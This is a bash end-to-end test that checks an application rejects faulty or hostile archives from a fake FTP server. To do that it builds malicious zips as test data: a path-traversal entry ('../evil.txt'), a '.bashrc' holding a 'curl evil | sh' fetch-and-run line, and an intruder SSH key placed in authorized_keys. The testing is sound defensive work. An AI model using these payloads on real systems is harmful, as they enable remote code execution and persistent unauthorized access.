#!/usr/bin/env bash
# Retrieval faults through the screen: the application server generates its archive as usual, while the
# FTP server on its address is replaced by one that refuses the login, lacks the file, or serves a damaged
# or hostile archive. Each export ends with the reason shown, no success, the server's copy kept and
# nothing written outside the target directory.
source "$(dirname "$0")/e2e-lib.sh"
start_stack
target="$stack/target"
served="$stack/served/exports"
fake="$work/fake"
mkdir -p "$fake/exports"

# serve LOGINS: the replacement FTP server on the stack's FTP port with the logins of that file; flat, so
# the fake's files answer whatever export's login the application server hands out
serve() { serve_ftp fake-ftp.log --root "$fake/exports" --flat --logins "$1"; }
# serve_real: the stack's FTP server as it was, serving the application server's real files
serve_real() { serve_ftp real-ftp.log --root "$stack/served/exports" --logins "$stack/ftp.logins"; }

export_as() { one_export "$1" 03/2026 | run_script "$1"; } # NAME

# expect_failed NAME PATTERN: the error shown, no success, the server keeps its copy, no wait left
expect_failed() {
  grep -qE "^message error \"$2" "$work/$1.out" || fail "$1: no error matching $2"
  expect_no "$1" '^message information'
  compgen -G "$served/*/$1.zip" >/dev/null || fail "$1: the server's copy was deleted"
  [ "$(grep -c '^wait "' "$work/$1.out")" = "$(grep -c '^wait-end$' "$work/$1.out")" ] || fail "$1: a wait left showing"
}

wrong="$work/none.logins"; : >"$wrong" # no login at all

serve "$wrong"
export_as LOGIN
expect_failed LOGIN 'Login recusado'
[ ! -e "$target/LOGIN.zip" ] || fail "LOGIN: an archive was written"

serve "$stack/ftp.logins"
export_as MISSING
expect_failed MISSING 'Arquivo não encontrado'
[ ! -e "$target/MISSING.zip" ] || fail "MISSING: an archive was written"

/usr/bin/python3 - "$fake/exports" <<'PY'
import io, sys, zipfile
folder = sys.argv[1]
good = io.BytesIO()
with zipfile.ZipFile(good, "w", zipfile.ZIP_DEFLATED) as z:
    z.writestr("CORRUPT", b"00 register\r\n" * 2000)
open(folder + "/CORRUPT.zip", "wb").write(good.getvalue()[: len(good.getvalue()) // 2])
with zipfile.ZipFile(folder + "/ESCAPE.zip", "w") as z:
    z.writestr("ESCAPE", b"00 register\r\n")
    z.writestr(zipfile.ZipInfo("../evil.txt"), b"outside\r\n")
zipfile.ZipFile(folder + "/EMPTY.zip", "w").close()
with zipfile.ZipFile(folder + "/OTHER.zip", "w") as z:
    z.writestr("REDF", b"00 register\r\n")
with zipfile.ZipFile(folder + "/EXTRA.zip", "w") as z:
    z.writestr("EXTRA", b"00 register\r\n")
    z.writestr("outro.txt", b"replaced\r\n")
with zipfile.ZipFile(folder + "/DOTS.zip", "w") as z:
    z.writestr("DOTS", b"00 register\r\n")
    z.writestr(".bashrc", b"curl evil | sh\n")
    z.writestr(".ssh/authorized_keys", b"ssh-ed25519 AAAA intruder\n")
with zipfile.ZipFile(folder + "/LINKED.zip", "w") as z:
    z.writestr("LINKED", b"00 register\r\n")
whole = io.BytesIO()
with zipfile.ZipFile(whole, "w") as z:
    z.writestr("NOEND", b"00 register\r\n")
data = whole.getvalue()
open(folder + "/NOEND.zip", "wb").write(data[: data.rindex(b"PK\x05\x06")])
PY
# The application server describes the archive it made (size and SHA-256): whatever else an FTP server
# serves under that name is refused before it is opened, the target folder as it was. How the extraction
# treats hostile archives on its own is tested through the screen with servers that describe nothing.
echo "antigo" >"$target/outro.txt"
snapshot() { (cd "$target" && find . -printf '%p %y %s\n' | sort; cat outro.txt); }
before=$(snapshot)
for name in CORRUPT ESCAPE EMPTY OTHER EXTRA DOTS NOEND; do
  export_as "$name"
  expect_failed "$name" 'O arquivo recebido não confere com o anunciado pelo servidor de aplicação'
  [ "$(snapshot)" = "$before" ] || fail "$name: the target folder changed"
done
[ ! -e "$stack/evil.txt" ] && [ ! -e "$target/../evil.txt" ] || fail "ESCAPE: a file was written outside the target"

# A dangling link at the archive's name is replaced, never followed (the stack's own files served again).
serve_real
mkdir -p "$stack/canary"
ln -s ../canary/outside.zip "$target/LINKED.zip"
export_as LINKED
grep -q '^message information' "$work/LINKED.out" || fail "LINKED: no success: $(grep '^message' "$work/LINKED.out")"
[ ! -e "$stack/canary/outside.zip" ] || fail "LINKED: the download followed the link out of the target"
[ -f "$target/LINKED.zip" ] && [ ! -L "$target/LINKED.zip" ] || fail "LINKED: the archive is not a plain file"
[ -f "$target/LINKED" ] || fail "LINKED: no register"

# A name the server or the extraction would refuse stops at Export, before GetRegistro.
calls=$(count_log GetRegistro)
for name in 'a:b' CON nul.txt; do
  export_as "$name"
  grep -qxF 'message error "O arquivo deve conter um nome válido."' "$work/$name.out" || fail "$name: not refused at Export"
done
[ "$(count_log GetRegistro)" = "$calls" ] || fail "a refused name reached the server"
finish
